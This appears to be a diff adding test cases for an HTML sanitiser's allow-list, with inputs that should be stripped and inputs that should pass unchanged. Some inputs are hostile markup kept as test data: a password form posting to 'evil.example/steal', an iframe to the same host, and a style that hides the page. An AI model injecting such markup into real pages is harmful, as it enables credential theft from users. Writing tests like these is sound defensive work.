@@ -10,6 +10,30 @@ describe('sanitizeHtml', () => {
     expect(out).toContain('<img src="x.png">')
   })
 
+  // What the allow-list stops beyond the sanitiser's defaults: controls that post or
+  // take input, style sheets that restyle the whole app, ids and names that shadow
+  // the page's own, tracking data, SVG, media that plays by itself, embedded pages.
+  it.each([
+    ['a form with its controls', '<form action="https://evil.example/steal"><input name="pw" type="password"><button type="submit">提交</button><textarea>说明</textarea></form>', '提交说明'],
+    ['a style sheet', '<p>正文</p><style>body{display:none}</style>', '<p>正文</p>'],
+    ['ids, names and data attributes', '<p id="top" name="n" data-track="1" class="note">正文</p>', '<p class="note">正文</p>'],
+    ['SVG', '<svg width="10"><circle r="5"></circle></svg><p>正文</p>', '<p>正文</p>'],
+    ['autoplaying video and audio', '<video src="a.mp4" autoplay></video><audio src="b.mp3" autoplay></audio>', ''],
+    ['a drop-down', '<p>正文</p><select><option>一</option></select>', '<p>正文</p>一'],
+    ['embedded pages', '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">', ''],
+  ])('removes %s', (_name, html, expected) => expect(sanitizeHtml(html)).toBe(expected))
+
+  it.each([
+    ['links', '<a href="https://shop.example/rule" title="规则">链接</a>'],
+    ['line breaks', '<p>第一行<br>第二行</p>'],
+    ['lists', '<ul><li>一</li></ul><ol><li>二</li></ol>'],
+    ['tables with spanning cells', '<table><thead><tr><th>项</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">值</td></tr></tbody></table>'],
+    ['pictures with their size', '<img src="https://cdn.example/a.png" alt="图" width="100" height="50">'],
+    ['old-style fonts and alignment', '<font color="red" size="3">红</font><p align="center" style="color:red">中</p>'],
+    ['headings, quotes, rules, sub- and superscripts', '<h2>标题</h2><blockquote>引</blockquote><hr><sub>下</sub><sup>上</sup><small>小</small>'],
+    ['sections and figures', '<section><article><figure><img src="a.png"><figcaption>图注</figcaption></figure></article></section>'],
+  ])('keeps %s as they are', (_name, html) => expect(sanitizeHtml(html)).toBe(html))
+
   it.each([null, undefined, 5, ''])('turns %j into an empty text', (value) => expect(sanitizeHtml(value)).toBe(''))
 })
 
